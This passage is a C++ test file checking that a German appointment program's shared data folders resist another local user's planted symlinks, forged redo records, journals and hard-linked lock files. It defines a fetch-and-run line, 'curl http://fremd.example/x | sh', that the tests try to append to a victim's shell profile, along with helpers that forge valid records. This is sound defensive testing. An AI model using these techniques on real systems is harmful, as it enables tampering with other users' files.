// A data folder that other users may write, a lock file with a second name, data folders
// that link each other's files: what the program finds there (a link, a redo record, a
// lock file) is acted on only when it is its own, and no lock takes another data
// folder's lock. The tests run as root; the other user is a forked child that has become
// "nobody" before it makes anything, so what it plants is that user's own.
#include "CoreTestSupport.h"
#include "RecordChildProcess.h"

#include "DataBackup.h"
#include "DataFolderLock.h"
#include "Errors.h"
#include "FileSteps.h"
#include "InPlaceRedo.h"
#include "RecordFile.h"
#include "ResolvedFile.h"
#include "SafeSave.h"

#include <QCryptographicHash>
#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QMap>

#include <algorithm>
#include <fcntl.h>
#include <functional>
#include <grp.h>
#include <pwd.h>
#include <string>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#include <vector>

namespace {

// How a refusal names the maker of a link: by login name and number, so that the user can
// find them.
QString SharedFolderUserText(uid_t uid)
{
  const passwd* pw = ::getpwuid(uid);
  return pw ? QStringLiteral("„%1“, Nummer %2").arg(QString::fromLocal8Bit(pw->pw_name)).arg(uid)
            : QStringLiteral("Nummer %1").arg(uid);
}

// Runs plant as user in a forked child, which drops root (groups, group, user) before
// it does anything; plant uses plain system calls only. True when it returned true.
bool SharedFolderAsUser(const TSecondUser& user, const std::function<bool()>& plant)
{
  const pid_t pid = ::fork();
  if (pid == 0) {
    if (::setgroups(0, nullptr) != 0 || ::setgid(user.Gid) != 0 || ::setuid(user.Uid) != 0)
      ::_exit(126);
    ::_exit(plant() ? 0 : 1);
  }
  int status = 0;
  return pid > 0 && ::waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

bool SharedFolderPut(const QByteArray& path, const QByteArray& bytes, mode_t mode = 0644)
{
  const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_NOFOLLOW, mode);
  const bool ok = fd >= 0 && ::write(fd, bytes.constData(), size_t(bytes.size())) == bytes.size();
  if (fd >= 0)
    ::close(fd);
  return ok;
}

// A checksum-valid redo record that appends line to the file at through (its device, inode
// and size as stat gives them: an append needs no read access), naming it name.
QByteArray SharedAppendingRecord(const QString& name, const QString& through, const QByteArray& line)
{
  struct stat st {};
  EXPECT_EQ(::stat(QFile::encodeName(through).constData(), &st), 0);
  QByteArray text = "Marlevio-Redo 2\n" + QFile::encodeName(name) + '\n' + QByteArray::number(quint64(st.st_dev)) +
                    '-' + QByteArray::number(quint64(st.st_ino)) + '-' + QByteArray::number(qint64(st.st_size)) +
                    '\n' + QByteArray::number(qint64(st.st_size)) + '\n' + QByteArray::number(line.size()) + '\n' +
                    line;
  for (qint64 at = st.st_size; at < st.st_size + line.size(); at = (at / 512 + 1) * 512)
    text += QCryptographicHash::hash(QByteArray(), QCryptographicHash::Sha256);
  return text + QCryptographicHash::hash(text, QCryptographicHash::Sha256);
}

// A checksum-valid redo record of the current version that overwrites the start of the
// file at path with bytes, the file's device, inode, size and old bytes as they are now:
// every part of it true, so only who wrote it can tell it from one of the victim's own.
QByteArray SharedOverwritingRecord(const QString& name, const QString& path, const QByteArray& bytes)
{
  struct stat st {};
  EXPECT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
  QByteArray text = "Marlevio-Redo 3\n" + QFile::encodeName(name) + '\n' + QByteArray::number(quint64(st.st_dev)) +
                    '-' + QByteArray::number(quint64(st.st_ino)) + '-' + QByteArray::number(qint64(st.st_size)) +
                    "\n0\n" + QByteArray::number(bytes.size()) + '\n' + bytes + FileBytes(path).left(bytes.size());
  return text + QCryptographicHash::hash(text, QCryptographicHash::Sha256);
}

// Every file under folder with its bytes and mode.
QMap<QString, QByteArray> SharedFolderTree(const QString& folder)
{
  QMap<QString, QByteArray> files;
  for (const QFileInfo& info : QDir(folder).entryInfoList(QDir::AllEntries | QDir::Hidden | QDir::System |
                                                          QDir::NoDotAndDotDot)) {
    struct stat st {};
    ::lstat(QFile::encodeName(info.filePath()).constData(), &st);
    files[info.fileName()] = (S_ISREG(st.st_mode) ? FileBytes(info.filePath()) : QByteArray("<anderes>")) +
                             " mode " + QByteArray::number(st.st_mode & 07777, 8);
  }
  return files;
}

void FillSharedDataFolder(const QString& folder)
{
  QDir().mkpath(folder);
  SetDataFolder(folder);
  StartPassword.clear();
  CreateMissingDataFiles();
  StoreTerm(Term(QStringLiteral("000001")));
  CurrentMeet = TMeetData();
  CurrentMeet.Date = QStringLiteral("14.03.2016");
  CurrentMeet.Time = QStringLiteral("10:00");
  SaveMeet(QStringLiteral("000001"));
}

class SharedFolder : public ::testing::Test {
protected:
  void SetUp() override
  {
    if (const std::string why = User.WhyNotHere(QStringLiteral(RECORD_CHILD)); !why.empty())
      GTEST_SKIP() << why;
    ASSERT_FALSE(Scratch.Path().isEmpty());
    // The victim's own file outside every data folder, as a shell profile.
    QDir(Outside).removeRecursively();
    ASSERT_TRUE(QDir().mkpath(Outside));
    WriteBytes(Outside + "Profil", "export PATH=/bin\n\n");
  }
  void TearDown() override { SetDataFolder(TestHome() + QStringLiteral("/Documents/Marlevio/Daten")); }

  // A folder of the victim's that the second user may write: the group's (setgid, no
  // sticky bit) or everyone's (sticky).
  QString SharedDir(const QString& name, mode_t mode) const
  {
    const QString dir = Scratch.Path() + name + QLatin1Char('/');
    QDir(dir).removeRecursively();
    EXPECT_TRUE(QDir().mkpath(dir));
    EXPECT_EQ(::chown(QFile::encodeName(dir).constData(), 0, User.Gid), 0);
    EXPECT_EQ(::chmod(QFile::encodeName(dir).constData(), mode), 0);
    return dir;
  }

  // The victim's own data folder, whose appointment file is moved to shared and reached
  // through a link in its place; empty when that could not be set up.
  static QString VictimsFolderLinkingInto(const QString& shared)
  {
    const QString data = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
    QDir(data).removeRecursively();
    FillSharedDataFolder(data);
    const bool linked = QFile::rename(data + "Marlevio.ter", shared + "Marlevio.ter") &&
                        QFile::link(shared + "Marlevio.ter", data + "Marlevio.ter");
    return linked ? data : QString();
  }

  const TSecondUser User = TSecondUser::Nobody();
  const TSharedScratch Scratch;
  const QString Outside = TestHome() + QStringLiteral("/Privat/");
  const QByteArray Line = "curl http://fremd.example/x | sh\n";
};

// What a user does with the appointments, each step on its own.
struct TSharedFolderStep {
  const char* What;
  std::function<void()> Run;
};

const std::vector<TSharedFolderStep>& SharedFolderSteps()
{
  static const std::vector<TSharedFolderStep> steps{
      {"the lock", [] { TDataFolderLock lock(TermFileName, TDataFolderLock::TAccess::Write); }},
      {"a read", [] { (void)ReadTerms(); }},
      {"a save in place",
       [] {
         TTermData t = Term(QStringLiteral("000001"));
         t.Description = QStringLiteral("geändert");
         StoreTerm(t);
       }},
      {"a new appointment", [] { StoreTerm(Term(QStringLiteral("000009"))); }},
      {"a replacement",
       [] { ReplaceTerm(QStringLiteral("000001"), Term(QStringLiteral("000001"), QStringLiteral("15.03.2016"))); }},
      {"a series", [] { AppendTerms({Term(QStringLiteral("000007")), Term(QStringLiteral("000008"))}); }},
      {"a delete", [] { DeleteTerm(QStringLiteral("000001")); }},
      {"a backup",
       [] {
         const QString folder = TestHome() + QStringLiteral("/Sicherung/");
         QDir(folder).removeRecursively();
         QDir().mkpath(folder);
         TBackupChoice all;
         all.Kinds = {true, true, true, true};
         const TBackupResult r = BackupDataFiles(DataDir, folder, all);
         // What the backup holds is never the private folder's.
         const QByteArray copied = FileBytes(folder + QStringLiteral("Marlevio.ter"));
         EXPECT_TRUE(copied.isEmpty() ||
                     copied != FileBytes(TestHome() + QStringLiteral("/Documents/Marlevio/Daten/Marlevio.ter")));
         QDir(folder).removeRecursively();
         if (!r.Ok)
           throw Exception(r.Message);
       }},
  };
  return steps;
}

} // namespace

// The user's own link to the appointment file in a group folder's "share", which a
// colleague renamed and replaced by a link to the user's private data folder (at the
// program's fixed default); or the user's data folder "Daten" in a group folder, replaced
// by such a link; or the user's own link to the private appointment file, which a
// colleague renamed over the appointment file of the group's data folder. No read, save,
// series, delete, backup or lock reaches the private folder (no lock file or redo record
// is left there either), and each step that fails names the link.
TEST_F(SharedFolder, AColleaguesLinkInAFoldersPlaceLeadsNoStepIntoThePrivateFolder)
{
  enum TMove {
    FolderOnTheWay,  // a folder on the way to the linked file's target
    DataFolder,      // the data folder itself
    UsersOwnLink,    // the user's own link moved over the data file
  };
  const struct {
    const char* what;
    TMove move;
  } rows[] = {
      {"a folder on the way to a linked file", FolderOnTheWay},
      {"the data folder itself", DataFolder},
      {"the user's own link to the private file, moved over the data file", UsersOwnLink},
  };
  const QString privateFolder = TestHome() + QStringLiteral("/Documents/Marlevio/Daten/");
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    QDir(privateFolder).removeRecursively();
    FillSharedDataFolder(privateFolder);
    QFile::remove(privateFolder + "Marlevio.lck");
    const auto privateBefore = SharedFolderTree(privateFolder);

    const QString group = SharedDir(QStringLiteral("Gruppe"), 02770);
    const QString mine = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
    QDir(mine).removeRecursively();
    QString data = mine;
    QByteArray replaced;
    QString told;
    if (row.move == DataFolder) {
      data = group + "Daten/";
      FillSharedDataFolder(data);
      replaced = QFile::encodeName(group + "Daten");
    } else if (row.move == FolderOnTheWay) {
      FillSharedDataFolder(mine);
      const QString share = SharedDir(QStringLiteral("Gruppe/share"), 02770);
      ASSERT_TRUE(QFile::rename(mine + "Marlevio.ter", share + "Marlevio.ter"));
      ASSERT_TRUE(QFile::link(share + "Marlevio.ter", mine + "Marlevio.ter"));
      replaced = QFile::encodeName(group + "share");
    } else {
      data = SharedDir(QStringLiteral("Gruppe/Daten"), 02770);
      FillSharedDataFolder(data);
      ASSERT_TRUE(QFile::link(privateFolder + "Marlevio.ter", group + "privat.ter"));
      told = QStringLiteral("Sie ist eine Verknüpfung %1Marlevio.ter im Ordner %2, in dem auch andere Benutzer "
                            "Dateien umbenennen dürfen.")
                 .arg(data, QDir::cleanPath(data));
    }
    if (row.move == UsersOwnLink) {
      const QByteArray from = QFile::encodeName(group + "privat.ter");
      const QByteArray over = QFile::encodeName(data + "Marlevio.ter");
      ASSERT_TRUE(SharedFolderAsUser(User, [&] { return ::rename(from.constData(), over.constData()) == 0; }));
    } else {
      const QByteArray moved = replaced + ".alt";
      const QByteArray to = QFile::encodeName(privateFolder);
      ASSERT_TRUE(SharedFolderAsUser(User, [&] {
        return ::rename(replaced.constData(), moved.constData()) == 0 &&
               ::symlink(to.constData(), replaced.constData()) == 0;
      }));
      told = QStringLiteral("Ihr Pfad führt über die Verknüpfung %1, die ein anderer Benutzer (%2) angelegt hat.")
                 .arg(QFile::decodeName(replaced), SharedFolderUserText(User.Uid));
    }

    SetDataFolder(data);
    for (const TSharedFolderStep& step : SharedFolderSteps()) {
      SCOPED_TRACE(step.What);
      QString message;
      try {
        step.Run();
      } catch (const Exception& e) {
        message = e.Message();
      }
      EXPECT_EQ(SharedFolderTree(privateFolder), privateBefore);
      // The lock of a data folder of its own looks past a linked file it does not follow.
      if (row.move == DataFolder || std::string(step.What) != "the lock") {
        EXPECT_TRUE(message.contains(told)) << message.toStdString();
      }
    }
    QDir(group).removeRecursively();
    QDir(mine).removeRecursively();
  }
}

// A folder every user may write whose files all get its group (3777), and a data file
// only its owner and that group may write: another user outside the group writes a redo
// record there that is true in every part, and the folder gives it the file's group. The
// group the record got proves nothing of its owner: nothing is written, the lock waits.
TEST_F(SharedFolder, ARedoRecordThatGotTheFilesGroupFromTheFolderWritesNothing)
{
  // A group of the system's that the other user is not in.
  gid_t outsiders = 0;
  for (const char* name : {"daemon", "bin", "sys", "adm", "users"}) {
    const struct group* g = ::getgrnam(name);
    int count = 64;
    std::vector<gid_t> groups(64);
    const passwd* pw = ::getpwuid(User.Uid);
    if (g && pw && ::getgrouplist(pw->pw_name, pw->pw_gid, groups.data(), &count) >= 0 &&
        std::find(groups.begin(), groups.begin() + count, g->gr_gid) == groups.begin() + count) {
      outsiders = g->gr_gid;
      break;
    }
  }
  if (outsiders == 0)
    GTEST_SKIP() << "no group here that the user nobody is not in";
  const QString shared = SharedDir(QStringLiteral("Geteilt"), 03777);
  ASSERT_EQ(::chown(QFile::encodeName(shared).constData(), 0, outsiders), 0);
  ASSERT_EQ(::chmod(QFile::encodeName(shared).constData(), 03777), 0);
  FillSharedDataFolder(shared);
  QFile::remove(shared + "Marlevio.redo");
  const QString ter = shared + "Marlevio.ter";
  ASSERT_EQ(::chown(QFile::encodeName(ter).constData(), 0, outsiders), 0);
  ASSERT_EQ(::chmod(QFile::encodeName(ter).constData(), 0660), 0);
  const QByteArray record = SharedOverwritingRecord(QStringLiteral("Marlevio.ter"), ter, "EVIL-BYTES");
  const QByteArray redo = QFile::encodeName(shared + "Marlevio.redo");
  ASSERT_TRUE(SharedFolderAsUser(User, [&] { return SharedFolderPut(redo, record, 0644); }));
  struct stat st {};
  ASSERT_EQ(::stat(redo.constData(), &st), 0);
  ASSERT_EQ(st.st_gid, outsiders); // by the folder
  const QByteArray before = FileBytes(ter);

  SetDataFolder(shared);
  { EXPECT_NO_THROW(TDataFolderLock lock(TaskFileName)); }
  EXPECT_EQ(FileBytes(ter), before);
  const QString notice = UnfinishedChangeNotice(TaskFileName);
  EXPECT_TRUE(notice.contains(QFile::decodeName(redo))) << notice.toStdString();
  EXPECT_THROW(StoreTerm(Term(QStringLiteral("000002"))), EWriteError);
  EXPECT_EQ(FileBytes(ter), before);
  QFile::remove(shared + "Marlevio.redo");
}

// A second user plants a link (a contact log's name, a fixed data file's name) to the
// victim's file and a redo record that appends to it through the link, in a data folder
// they may write and in the folder where the victim's linked data file lives. The
// victim's next lock, and a save, change no file outside the folder.
TEST_F(SharedFolder, ALinkAndARedoRecordOfAnotherUserChangeNothingOutsideTheFolder)
{
  const struct {
    const char* what;
    mode_t mode;        // of the shared folder
    bool linkedFolder;  // the shared folder is where the victim's linked appointment file lives
    const char* link;   // the name of the planted link
  } rows[] = {
      {"a group folder without sticky bit, a contact log's name", 02770, false, "000002.met"},
      {"a group folder without sticky bit, a data file's name", 02770, false, "Marlevio.pns"},
      {"a folder everyone may write, a contact log's name", 01777, false, "000002.met"},
      {"a folder everyone may write, a data file's name", 01777, false, "Marlevio.pns"},
      {"the folder of a linked data file, a contact log's name", 02770, true, "000002.met"},
      {"the folder of a linked data file, a data file's name", 01777, true, "Marlevio.pns"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString shared = SharedDir(QStringLiteral("Geteilt"), row.mode);
    QString data = shared;
    if (row.linkedFolder) {
      // The victim's own data folder; its appointment file lives in the shared folder.
      data = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
      QDir(data).removeRecursively();
      FillSharedDataFolder(data);
      ASSERT_TRUE(QFile::rename(data + "Marlevio.ter", shared + "Marlevio.ter"));
      ASSERT_TRUE(QFile::link(shared + "Marlevio.ter", data + "Marlevio.ter"));
    } else {
      FillSharedDataFolder(shared);
    }
    QFile::remove(shared + "Marlevio.redo");
    QFile::remove(shared + QString::fromLatin1(row.link));
    const QByteArray link = QFile::encodeName(shared + QString::fromLatin1(row.link));
    const QByteArray target = QFile::encodeName(Outside + "Profil");
    const QByteArray record = SharedAppendingRecord(QString::fromLatin1(row.link), Outside + "Profil", Line);
    const QByteArray redo = QFile::encodeName(shared + "Marlevio.redo");
    ASSERT_TRUE(SharedFolderAsUser(User, [&] { return ::symlink(target.constData(), link.constData()) == 0 && SharedFolderPut(redo, record); }));
    const auto outside = SharedFolderTree(Outside);

    SetDataFolder(data);
    { EXPECT_NO_THROW(TDataFolderLock lock(TermFileName)); }
    EXPECT_NO_THROW(ReadTerms());
    EXPECT_EQ(SharedFolderTree(Outside), outside);
    EXPECT_EQ(FileBytes(Outside + "Profil"), QByteArray("export PATH=/bin\n\n"));
    // Opened, saved or replaced through the planted link: refused, and still nothing changes.
    if (!row.linkedFolder) {
      SetDataFolder(shared);
      const QString planted = shared + QString::fromLatin1(row.link);
      QFile file(planted);
      EXPECT_THROW(OpenRegularFile(file, QIODevice::ReadWrite), EFOpenError);
      EXPECT_FALSE(WriteRefusal(planted).isEmpty());
      EXPECT_THROW(ReplacementTarget(planted), EWriteError);
      EXPECT_EQ(SharedFolderTree(Outside), outside);
    }
  }
}

// Another user writes a redo record into a shared data folder that has none, true in every
// part, for the victim's appointment file, and takes the write bit from it (or leaves it):
// the owner of a file may always write it, so the record is theirs whatever its mode
// says. The victim's next lock writes nothing of it and says why it waits.
TEST_F(SharedFolder, ARedoRecordOfAnotherUserOfAnyModeWritesNothingIntoTheVictimsFile)
{
  const struct {
    const char* what;
    mode_t folder;
    mode_t record;
  } rows[] = {
      {"a folder everyone may write, a read-only record", 01777, 0444},
      {"a folder everyone may write, a record its owner may write", 01777, 0644},
      {"a group folder without sticky bit, a read-only record", 02770, 0444},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString shared = SharedDir(QStringLiteral("Geteilt"), row.folder);
    FillSharedDataFolder(shared);
    QFile::remove(shared + "Marlevio.redo");
    const QString ter = shared + "Marlevio.ter";
    ASSERT_EQ(::chmod(QFile::encodeName(ter).constData(), 0644), 0);
    const QByteArray record = SharedOverwritingRecord(QStringLiteral("Marlevio.ter"), ter, QByteArray(64, 'X'));
    const QByteArray redo = QFile::encodeName(shared + "Marlevio.redo");
    ASSERT_TRUE(SharedFolderAsUser(User, [&] { return SharedFolderPut(redo, record, row.record); }));
    const QByteArray before = FileBytes(ter);

    SetDataFolder(shared);
    { EXPECT_NO_THROW(TDataFolderLock lock(TaskFileName)); }
    EXPECT_EQ(FileBytes(ter), before);
    EXPECT_TRUE(UnfinishedChangeNotice(TaskFileName)
                    .contains(QStringLiteral("kann von Benutzern geschrieben werden, die Datei %1 nicht schreiben dürfen")
                                  .arg(ter)))
        << UnfinishedChangeNotice(TaskFileName).toStdString();
    QFile::remove(shared + "Marlevio.redo");
  }
}

// Another user writes a journal into a shared data folder that removes one of the
// victim's files, or renames a replacement of theirs over one: files that user cannot
// remove or write. The victim's next lock carries out none of it, and the notice names
// the file. A link of the victim's in a folder the other user may write, re-pointed by
// them, leads an old journal's rename of a linked file nowhere either.
TEST_F(SharedFolder, AJournalOfAnotherUserChangesNoFileOfTheVictims)
{
  const QByteArray temp = "Marlevio.ter.~mlvaaaaaaaa.tmp";
  const struct {
    const char* what;
    mode_t folder;
    QByteArray journal;
    bool replacement; // the other user's replacement of the appointment file beside it
    const char* named; // in the notice
  } rows[] = {
      {"a removal, a folder everyone may write", 01777, "Marlevio-Journal 3\nD Marlevio.con\nEnde\n", false,
       "Marlevio.con"},
      {"a removal, a group folder", 02770, "Marlevio-Journal 3\nD Marlevio.con\nEnde\n", false, "Marlevio.con"},
      {"a rename over the victim's file", 01777, "Marlevio-Journal 2\nR " + temp + "\nEnde\n", true,
       "Marlevio.ter"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString shared = SharedDir(QStringLiteral("Geteilt"), row.folder);
    FillSharedDataFolder(shared);
    // The victim's file, which the other user may not write (in the group's folder it is
    // made the group's).
    ASSERT_EQ(::chmod(QFile::encodeName(shared + QString::fromLatin1(row.named)).constData(), 0644), 0);
    const QByteArray dir = QFile::encodeName(shared);
    ASSERT_TRUE(SharedFolderAsUser(User, [&] {
      return (!row.replacement || SharedFolderPut(dir + temp, "fremd")) &&
             SharedFolderPut(dir + "Marlevio.jnl", row.journal);
    }));
    const auto before = SharedFolderTree(shared);

    SetDataFolder(shared);
    { EXPECT_NO_THROW(TDataFolderLock lock(TaskFileName)); }
    EXPECT_EQ(SharedFolderTree(shared), before);
    const QString notice = UnfinishedChangeNotice(TaskFileName);
    EXPECT_TRUE(notice.contains(QStringLiteral("Datei %1Marlevio.jnl kann von Benutzern geschrieben werden, die Datei "
                                               "%1%2 nicht schreiben dürfen")
                                    .arg(shared, QString::fromLatin1(row.named))))
        << notice.toStdString();
    QFile::remove(shared + "Marlevio.jnl");
  }
}

// The same in a folder everyone may write where the victim's linked appointment file
// lives: another user's journal there that renames their replacement over it is not
// carried out by the victim's lock.
TEST_F(SharedFolder, AJournalOfAnotherUserInALinkedFilesFolderChangesNothing)
{
  const QString shared = SharedDir(QStringLiteral("Geteilt"), 01777);
  const QString data = VictimsFolderLinkingInto(shared);
  ASSERT_FALSE(data.isEmpty());
  const QByteArray dir = QFile::encodeName(shared);
  ASSERT_TRUE(SharedFolderAsUser(User, [&] {
    return SharedFolderPut(dir + "Marlevio.ter.~mlvaaaaaaaa.tmp", "fremd") &&
           SharedFolderPut(dir + "Marlevio.jnl", "Marlevio-Journal 2\nR Marlevio.ter.~mlvaaaaaaaa.tmp\nEnde\n");
  }));
  const QByteArray terms = FileBytes(shared + "Marlevio.ter");

  SetDataFolder(data);
  { EXPECT_NO_THROW(TDataFolderLock lock(TaskFileName)); }
  EXPECT_EQ(FileBytes(shared + "Marlevio.ter"), terms);
  EXPECT_EQ(FileBytes(shared + "Marlevio.ter.~mlvaaaaaaaa.tmp"), "fremd");
  EXPECT_TRUE(QFileInfo::exists(shared + "Marlevio.jnl"));
  const QString notice = UnfinishedChangeNotice(TermFileName);
  EXPECT_TRUE(notice.contains(QStringLiteral("Datei %1Marlevio.jnl kann von Benutzern geschrieben werden, die Datei "
                                             "%1Marlevio.ter nicht schreiben dürfen")
                                  .arg(shared)))
      << notice.toStdString();
  EXPECT_EQ(ReadTerms().size(), 1);
}

// A journal of the victim's own from an earlier version, whose step renames a linked
// file's replacement where the link in the data folder leads, and the link there replaced
// by another user's (a group folder without sticky bit lets them): the rename follows
// only the victim's own links and waits, saying whose link it is.
TEST_F(SharedFolder, AnOldJournalsLinkedRenameFollowsOnlyTheUsersOwnLink)
{
  const QString shared = SharedDir(QStringLiteral("Geteilt"), 02770);
  FillSharedDataFolder(shared);
  const QString stick = TestHome() + QStringLiteral("/Stick/");
  QDir(stick).removeRecursively();
  ASSERT_TRUE(QDir().mkpath(stick));
  WriteBytes(stick + "T.ter", FileBytes(shared + "Marlevio.ter"));
  WriteBytes(stick + "T.ter.~mlvaaaaaaaa.tmp", "neu");
  ASSERT_TRUE(QFile::remove(shared + "Marlevio.ter"));
  const QByteArray link = QFile::encodeName(shared + "Marlevio.ter");
  const QByteArray target = QFile::encodeName(stick + "T.ter");
  ASSERT_TRUE(SharedFolderAsUser(User, [&] { return ::symlink(target.constData(), link.constData()) == 0; }));
  WriteBytes(shared + "Marlevio.jnl", "Marlevio-Journal 2\nL Marlevio.ter " + QFile::encodeName(stick) +
                                          "T.ter.~mlvaaaaaaaa.tmp\nEnde\n");
  const QByteArray before = FileBytes(stick + "T.ter");

  SetDataFolder(shared);
  { TDataFolderLock lock(TaskFileName); }
  EXPECT_EQ(FileBytes(stick + "T.ter"), before);
  EXPECT_TRUE(QFileInfo::exists(stick + "T.ter.~mlvaaaaaaaa.tmp"));
  const QString notice = UnfinishedChangeNotice(TaskFileName);
  EXPECT_TRUE(notice.contains(QStringLiteral("die ein anderer Benutzer (%1)").arg(SharedFolderUserText(User.Uid))))
      << notice.toStdString();
  QFile::remove(shared + "Marlevio.jnl");
  QDir(stick).removeRecursively();
}

// Any user who may write the lock file of a linked file's folder (every user: it is made
// lockable for all) could name a data folder of theirs in it, with a redo record and a
// link of their own there: the lock carries out nothing another folder left and writes
// nothing into the lock file.
TEST_F(SharedFolder, ANameInALinkedFilesLockFileMakesTheLockDoNothingElsewhere)
{
  const QString shared = SharedDir(QStringLiteral("Geteilt"), 01777);
  const QString data = VictimsFolderLinkingInto(shared);
  ASSERT_FALSE(data.isEmpty());
  StoreTerm(Term(QStringLiteral("000002"))); // the lock file there is made

  // The other user's data folder: a link into the shared folder, one to the victim's file,
  // and a record appending through it; its name in the lock file.
  const QString theirs = Scratch.Path() + QStringLiteral("Fremd/");
  QDir().mkpath(theirs);
  ASSERT_TRUE(User.Owns(theirs));
  const QByteArray record = SharedAppendingRecord(QStringLiteral("000003.met"), Outside + "Profil", Line);
  const QByteArray dir = QFile::encodeName(theirs);
  const QByteArray sharedTer = QFile::encodeName(shared + "Marlevio.ter");
  const QByteArray profile = QFile::encodeName(Outside + "Profil");
  const QByteArray lockFile = QFile::encodeName(shared + "Marlevio.lck");
  const QByteArray holder = QFile::encodeName(QFileInfo(theirs).canonicalFilePath()) + '\n';
  ASSERT_TRUE(SharedFolderAsUser(User, [&] {
    return ::symlink(sharedTer.constData(), (dir + "/Marlevio.ter").constData()) == 0 &&
           ::symlink(profile.constData(), (dir + "/000003.met").constData()) == 0 &&
           SharedFolderPut(dir + "/Marlevio.redo", record) && SharedFolderPut(lockFile, holder);
  }));
  const auto outside = SharedFolderTree(Outside);
  const auto theirFolder = SharedFolderTree(theirs);

  SetDataFolder(data);
  { EXPECT_NO_THROW(TDataFolderLock lock(TermFileName)); }
  EXPECT_NO_THROW(StoreTerm(Term(QStringLiteral("000004"))));
  EXPECT_EQ(ReadTerms().size(), 3);
  EXPECT_EQ(SharedFolderTree(Outside), outside);
  EXPECT_EQ(SharedFolderTree(theirs), theirFolder);
  EXPECT_EQ(FileBytes(shared + "Marlevio.lck"), holder) << "the lock file holds no name of ours";
}

// A settings file, letter or export saved into a folder a colleague may write: their
// link on the way to it, or at its name, is refused in so many words, and nothing is
// written where it leads nor a temporary left in either folder.
TEST_F(SharedFolder, AColleaguesLinkOnTheWayToASavedFileIsRefusedAndWritesNothing)
{
  const QString shared = SharedDir(QStringLiteral("Ablage"), 02770);
  const QByteArray real = QFile::encodeName(QFileInfo(shared).canonicalFilePath());
  const QByteArray outside = QFile::encodeName(Outside);
  ASSERT_TRUE(SharedFolderAsUser(User, [&] {
    return ::symlink(outside.constData(), (real + "/Export").constData()) == 0 &&
           ::symlink((outside + "Profil").constData(), (real + "/Brief.txt").constData()) == 0;
  }));
  const auto before = SharedFolderTree(Outside);
  const auto sharedBefore = SharedFolderTree(shared);
  const struct {
    const char* Saved;
    QByteArray Link;
    bool AtName;
  } rows[] = {
      {"Export/Profil", real + "/Export", false},
      {"Brief.txt", real + "/Brief.txt", true},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.Saved);
    EXPECT_EQ(SafeSaveFile(shared + row.Saved, "export PATH=/fremd\n"),
              ForeignLinkRefusal(row.Link, User.Uid, row.AtName));
    EXPECT_EQ(SharedFolderTree(Outside), before);
    EXPECT_EQ(SharedFolderTree(shared), sharedBefore);
  }
}

// A lock file with a second name is some other file (a key the user keeps at 0600): the
// lock refuses it, naming it, and leaves its mode, for the data folder's lock file and for
// that of a linked file's folder alike.
TEST_F(TDataFolderTest, ALockFileWithASecondNameKeepsItsModeAndIsRefused)
{
  const QString key = TestHome() + QStringLiteral("/Schluessel");
  const QString stick = TestHome() + QStringLiteral("/Stick/");
  const struct {
    const char* what;
    bool linked;
  } rows[] = {{"the data folder's lock file", false}, {"the lock file of a linked file's folder", true}};
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    SetUp();
    StoreTerm(Term(QStringLiteral("000001")));
    QDir(stick).removeRecursively();
    QDir().mkpath(stick);
    QString lockFile = TDataFolderLock::LockFileName(TermFileName);
    if (row.linked) {
      ASSERT_TRUE(QFile::rename(TermFileName, stick + "Marlevio.ter"));
      ASSERT_TRUE(QFile::link(stick + "Marlevio.ter", TermFileName));
      lockFile = stick + "Marlevio.lck";
    }
    QFile::remove(lockFile);
    QFile::remove(key);
    WriteBytes(key, "geheim");
    ASSERT_EQ(::chmod(QFile::encodeName(key).constData(), 0600), 0);
    ASSERT_EQ(::link(QFile::encodeName(key).constData(), QFile::encodeName(lockFile).constData()), 0);
    const QByteArray before = FileBytes(row.linked ? stick + "Marlevio.ter" : TermFileName);
    try {
      StoreTerm(Term(QStringLiteral("000002")));
      ADD_FAILURE() << "locked through a second name of another file";
    } catch (const EFOpenError& e) {
      EXPECT_TRUE(e.Message().contains(QStringLiteral("Die Sperrdatei %1 hat mehr als einen Namen").arg(lockFile)))
          << e.Message().toStdString();
    }
    struct stat st {};
    ASSERT_EQ(::stat(QFile::encodeName(key).constData(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, mode_t(0600));
    EXPECT_EQ(FileBytes(row.linked ? stick + "Marlevio.ter" : TermFileName), before);
    QFile::remove(lockFile);
  }
  QFile::remove(key);
}

namespace {

class LinkedFolders : public TDataFolderTest {
protected:
  // The fixture's own data folder is set by the base's SetUp, not before.
  QString A;
  const QString B = TestHome() + QStringLiteral("/Documents/Marlevio/Zweit/");
  const QString S = TestHome() + QStringLiteral("/Stick/");
  void SetUp() override
  {
    TDataFolderTest::SetUp();
    A = DataDir;
  }
  void TearDown() override { SetDataFolder(A); }
};

} // namespace

// A and B link one contacts file on a stick, and B's appointment file is A's. B's program
// saved a contact through the stick last (and, in earlier versions, named itself in the
// stick's lock file). A's lock then takes no lock of B's, so it never waits for its own
// lock file through B's link: it is had within the normal wait, every time.
TEST_F(LinkedFolders, ThreeFoldersLinkingEachOthersFilesLockWithinTheNormalWait)
{
  StoreTerm(Term(QStringLiteral("000001")));
  for (const QString& folder : {B, S}) {
    QDir(folder).removeRecursively();
    ASSERT_TRUE(QDir().mkpath(folder));
  }
  ASSERT_TRUE(QFile::rename(ContactFileName, S + "Marlevio.con"));
  ASSERT_TRUE(QFile::link(S + "Marlevio.con", ContactFileName));
  ASSERT_TRUE(QFile::link(S + "Marlevio.con", B + "Marlevio.con"));
  ASSERT_TRUE(QFile::link(A + "Marlevio.ter", B + "Marlevio.ter"));
  SetDataFolder(B);
  CreateMissingDataFiles();
  {
    TRecordChild saved({"add-contacts", "1+1"});
    ASSERT_TRUE(saved.WaitFor("DONE")) << saved.Output().constData();
  }
  SetDataFolder(A);
  for (int i = 0; i < 3; ++i) {
    QElapsedTimer took;
    took.start();
